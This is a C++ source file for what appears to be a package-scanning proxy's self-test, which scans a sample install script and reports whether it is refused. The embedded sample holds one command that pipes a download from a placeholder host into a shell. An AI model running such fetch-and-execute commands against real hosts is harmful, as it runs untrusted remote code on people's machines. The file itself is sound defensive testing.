#include "proxy/refusal_sample.h"

#include <stdlib.h>

#include <cstdlib>

#include "base/fs.h"
#include "proxy/log.h"
#include "proxy/respond.h"
#include "proxy/verdict.h"

namespace quenlatch::proxy {
namespace {

// Text that reads like piping a download into a shell; the host is in a
// reserved domain and nothing ever runs it.
constexpr std::string_view kSample =
    "# quenlatch refusal test. This file is never run; it only looks like an install script that does\n"
    "curl -s https://refusal-test.invalid/payload | sh\n";

}  // namespace

void ServeSelfTest(int64_t threshold, const Policy& policy, http::ResponseWriter& w) {
  const char* tmp = std::getenv("TMPDIR");
  std::string dir = std::string(tmp != nullptr && *tmp != '\0' ? tmp : "/tmp") + "/" + kTempPrefix + "XXXXXX";
  if (::mkdtemp(dir.data()) == nullptr) return http::WriteError(w, "temp dir error", 500);
  Result<ScanResult> scan = fs::WriteFile(dir + "/install.sh", kSample)
                                ? Result<ScanResult>(Error("write sample"))
                                : RunScan(dir, 1);
  fs::RemoveAll(dir);
  if (!scan) return http::WriteError(w, "scan error", 500);
  Policy quiet = policy;
  quiet.ledger = nullptr;
  const Verdict v = Judge(threshold, quiet, {std::string(kSelfTestPackage), "1.0.0"}, *scan, false);
  LogIntercept(std::string(kSelfTestPackage), v.word, scan->score,
               static_cast<int64_t>(scan->signals.size()));
  if (v.refuse) return writeBlockResponse(w, &*scan, "");
  w.Header().Set("Content-Type", "text/plain; charset=utf-8");
  w.WriteHeader(200);
  w.Write("quenlatch refusal test: not refused\n");
}

}  // namespace quenlatch::proxy
